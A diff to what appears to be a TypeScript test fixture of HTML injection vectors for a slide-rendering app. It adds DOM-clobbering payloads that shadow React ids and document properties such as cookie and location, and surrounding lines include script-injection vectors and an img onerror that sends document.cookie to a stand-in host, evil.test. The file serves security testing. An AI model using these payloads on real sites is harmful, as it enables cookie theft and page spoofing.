@@ -37,6 +37,20 @@ export const COVERING: string[] = [
   '<div style="outline:3000px solid #d92222">contorno</div>',
 ];
 
+/** Every id the app's own elements could be given, as React names them, the first `count` of them. */
+export const appIds = (count: number) => Array.from({ length: count }, (_, n) => `_r_${n.toString(32)}_`);
+
+// Ids and names that would take the place of the app's own elements or of the document's properties.
+export const NAMING: string[] = [
+  appIds(256)
+    .map((id) => `<span id="${id}" hidden>respuesta correcta</span>`)
+    .join(''),
+  '<b aria-owns="_r_1_ _r_2_ _r_3_" aria-describedby="_r_4_">dueño</b>',
+  '<img name="getelementbyid" src="media/slides/ecuaciones.png"><img id="cookie" src="media/slides/ecuaciones.png">',
+  '<a id="location" name="localstorage">lugar</a><img name="body"><img name="queryselector">',
+  '<input name="addeventlistener"><input id="defaultview">',
+];
+
 // Slides carry their HTML lower-cased, so the hook the payloads call is all lower case.
 export const VECTORS: string[] = [
   '<script>pwn(§)</script>',
@@ -123,6 +137,7 @@ export const VECTORS: string[] = [
   `<img src=x onerror="fetch('https://evil.test/'+document.cookie)">`,
   ...NAVIGATING,
   ...COVERING,
+  ...NAMING,
 ];
 
 // Each vector alone, inside a paragraph and inside a list item.
